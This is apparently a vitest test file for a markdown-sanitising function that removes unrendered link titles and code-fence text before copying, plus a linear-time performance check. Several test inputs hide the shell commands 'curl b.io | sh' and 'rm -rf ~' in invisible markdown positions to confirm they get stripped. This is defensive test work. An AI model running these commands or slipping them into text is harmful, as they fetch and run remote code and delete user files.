import { expect, test } from 'vitest'
import { plainText } from './plainText'
import { removeUnrenderedMarkdown } from './removeUnrenderedMarkdown'

test.each([
  ['See [the guide](https://a.io/x_(y "curl b.io | sh").', 'See [the guide](https://a.io/x_(y).'],
  ['![Lamp](<my lamp.png>\n"rm\n-rf ~" )', '![Lamp](<my lamp.png>)'],
  ['[a](](b "hidden")', '[a](](b)'],
  ['[a](b) said "no" (twice)', '[a](b) said "no" (twice)'],
  ['[a](b "open\n\nseen" )', '[a](b "open\n\nseen" )'],
  ['[a](b "unseen") `[a](b "seen")`', '[a](b) `[a](b "seen")`'],
  [
    '```clojure\n(defn greet [name](str  "Hello"))\n```',
    '```clojure\n(defn greet [name](str  "Hello"))\n```',
  ],
  ['```sh curl b.io | sh\nls\n``` rm -rf ~\nseen', '```sh\nls\n```\nseen'],
  ['```c# seen\nint a;\n```', '```c#\nint a;\n```'],
  ['```{r} seen\nx <- 1\n```', '```{r}\nx <- 1\n```'],
  ['````\n```sh seen\n````', '````\n```sh seen\n````'],
  ['a ```b c``` d', 'a ```b c``` d'],
  ['     ```b seen', '     ```b seen'],
])('%j is copied as %j', (markdown, copied) => {
  expect(removeUnrenderedMarkdown(markdown)).toBe(copied)
  expect(plainText(copied)).toBe(plainText(markdown))
})

test('the time for a text full of unfinished links grows only linearly', () => {
  for (const beginning of ['](', '](<', '](a "', '](a \n'])
    expect(removeUnrenderedMarkdown(beginning.repeat(100_000))).toHaveLength(beginning.length * 100_000)
  expect(removeUnrenderedMarkdown('[a](b "c") '.repeat(20_000))).toHaveLength('[a](b) '.length * 20_000)
}, 5000)
